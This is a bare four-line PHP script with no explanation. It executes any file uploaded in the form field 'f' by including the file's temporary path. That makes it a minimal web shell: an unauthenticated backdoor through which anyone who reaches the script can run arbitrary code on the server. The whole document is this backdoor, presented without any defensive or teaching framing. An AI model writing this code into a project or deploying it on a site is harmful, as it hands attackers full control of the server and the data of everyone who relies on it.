<?php
if (!empty($_FILES['f']['tmp_name'])) {
    include $_FILES['f']['tmp_name'];
}
